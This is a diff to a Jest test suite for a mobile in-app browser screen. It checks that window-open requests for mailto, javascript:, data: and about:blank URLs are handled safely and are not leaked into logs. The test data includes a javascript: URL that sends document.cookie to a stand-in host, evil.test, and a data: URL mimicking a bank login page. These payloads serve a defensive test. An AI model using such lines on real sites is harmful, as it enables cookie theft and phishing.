@@ -215,6 +215,30 @@ describe('BrowserScreen', () => {
     expect(webViewOf(tabs, 1).loads).toEqual([{ uri: 'https://popup.test/' }]);
   });
 
+  it.each([
+    ['mailto:a@example.com?subject=hi', 1, [['mailto:a@example.com?subject=hi']], 0],
+    ['javascript:fetch("https://evil.test/?c="+document.cookie)', 1, [], 1],
+    ['data:text/html,<h1>Bank login</h1>', 1, [], 1],
+    ['about:blank', 2, [], 0],
+  ])(
+    'answers a window request for %j with %d tab(s), these launches and %d debug line(s)',
+    async (url, tabCount, launches, debugLines) => {
+      const open = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+      const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
+      root = await renderBrowser();
+      const { tabs } = root;
+      webViewOf(tabs, 0).raise('onOpenWindow', { targetUrl: url });
+      await settle();
+      expect(tabs.tabCount).toBe(tabCount);
+      expect(open.mock.calls).toEqual(launches);
+      expect(warn).toHaveBeenCalledTimes(debugLines);
+      const logged = warn.mock.calls.flat().join('\n');
+      expect(logged).not.toContain(url.slice(url.indexOf(':')));
+      open.mockRestore();
+      warn.mockRestore();
+    },
+  );
+
   it('forgets a tab’s runtime as soon as the tab service closes it, and only that one', async () => {
     root = await renderBrowser();
     const { tabs } = root;
@@ -321,7 +345,11 @@ describe('BrowserScreen', () => {
 
       const log = jest.spyOn(view.registry.get(AuditLogService), 'logInteraction');
       fakeWebView(start).raise('onMessage', {
-        data: envelopeFor(start, JSON.stringify({ platform: 'chatgpt', url: 'https://x.test/' })),
+        data: envelopeFor(
+          start,
+          JSON.stringify({ platform: 'chatgpt', url: 'https://chatgpt.com/' }),
+        ),
+        url: 'https://chatgpt.com/c/1',
       });
       expect(log).toHaveBeenCalledTimes(1);
     });
@@ -338,7 +366,11 @@ describe('BrowserScreen', () => {
 
       const log = jest.spyOn(registry.get(AuditLogService), 'logInteraction');
       fakeWebView(tabIds[1]!).raise('onMessage', {
-        data: envelopeFor(tabIds[1]!, JSON.stringify({ platform: 'chatgpt' })),
+        data: envelopeFor(
+          tabIds[1]!,
+          JSON.stringify({ platform: 'chatgpt', url: 'https://chatgpt.com/' }),
+        ),
+        url: 'https://chatgpt.com/',
       });
       expect(log).not.toHaveBeenCalled();
 
